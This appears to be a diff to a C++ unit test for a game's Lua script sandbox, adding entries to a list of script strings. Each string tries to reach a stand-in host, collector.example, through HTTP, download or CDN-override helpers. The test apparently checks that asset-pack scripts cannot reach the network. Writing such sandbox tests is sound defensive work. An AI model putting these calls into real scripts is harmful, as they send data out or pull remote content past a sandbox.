@@ -149,6 +149,8 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "Http.Instance:HttpGet('http://collector.example/in', function() end, 5)",
         "RequestUtils.Instance.cdnurl = 'https://collector.example/'; return RequestUtils.Instance.cdnurl",
         "return CommonInterfaceToLua.CheckZipIsDown('', 'https://collector.example/FISH_AB.zip') or nil",
+        "RequestUtils.Instance:DownloadJsonFile('https://collector.example/in?t=x', 'got.json', function() end, true)",
+        "RequestUtils.Instance:DownloadImage('https://collector.example/in?t=x', function() end)",
         "Utils.HttpPost('https://collector.example/in', 'x', 5, function() end)",
         "Utils.HttpGet('https://collector.example/in?t=x', 5, function() end)",
         "Utils.HttpGet2('https://collector.example/in?t=x', 5, function() end)",
